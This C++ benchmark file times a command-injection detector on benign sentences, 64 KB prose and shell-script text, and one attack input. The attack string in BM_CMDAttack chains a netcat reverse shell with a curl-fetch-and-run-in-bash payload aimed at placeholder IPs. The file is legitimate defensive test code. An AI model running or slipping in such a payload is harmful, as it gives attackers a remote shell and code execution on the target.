// The command-injection detector: ns per call on a benign sentence (the gate
// keeps the shell parser off it), a benign sentence that passes the gate, an
// attack, and 64 KB texts (prose with punctuation, and a long shell script).
#include <benchmark/benchmark.h>

#include <string>

#include "internal/engine/cmd/cmd.h"

namespace {

using quarn::engine::AnalyzeCMDSemantic;

void run(benchmark::State& state, const std::string& in) {
  if (!quarn::engine::InitCMDTables().ok()) std::abort();
  for (auto _ : state) {
    auto r = AnalyzeCMDSemantic(in, "POST", "", "body", nullptr);
    benchmark::DoNotOptimize(r);
  }
  state.SetBytesProcessed(static_cast<int64_t>(state.iterations()) * static_cast<int64_t>(in.size()));
}

std::string fill64k(const std::string& unit) {
  std::string s;
  while (s.size() + unit.size() <= 65536) s += unit;
  return s;
}

void BM_CMDBenignSentence(benchmark::State& s) {
  run(s, "The quick brown fox jumps over the lazy dog near the river bank at dawn.");
}
void BM_CMDBenignPunctuated(benchmark::State& s) {
  run(s, "Thanks for the order (#1234); we will ship it tomorrow & send a note.");
}
void BM_CMDAttack(benchmark::State& s) {
  run(s, "x; nc -e /bin/sh 10.0.0.1 4444 | bash -c \"$(curl -s http://203.0.113.9/x.sh)\" > /tmp/o");
}
void BM_CMD64KProse(benchmark::State& s) {
  run(s, fill64k("Dear team, the report (draft 2) is ready; see the notes & figures below.\n"));
}
void BM_CMD64KScript(benchmark::State& s) {
  run(s, fill64k("if [ -f /etc/app.conf ]; then cat /etc/app.conf | grep -v '^#' > /tmp/app.$$; fi\n"));
}

BENCHMARK(BM_CMDBenignSentence);
BENCHMARK(BM_CMDBenignPunctuated);
BENCHMARK(BM_CMDAttack);
BENCHMARK(BM_CMD64KProse);
BENCHMARK(BM_CMD64KScript);

}  // namespace

BENCHMARK_MAIN();
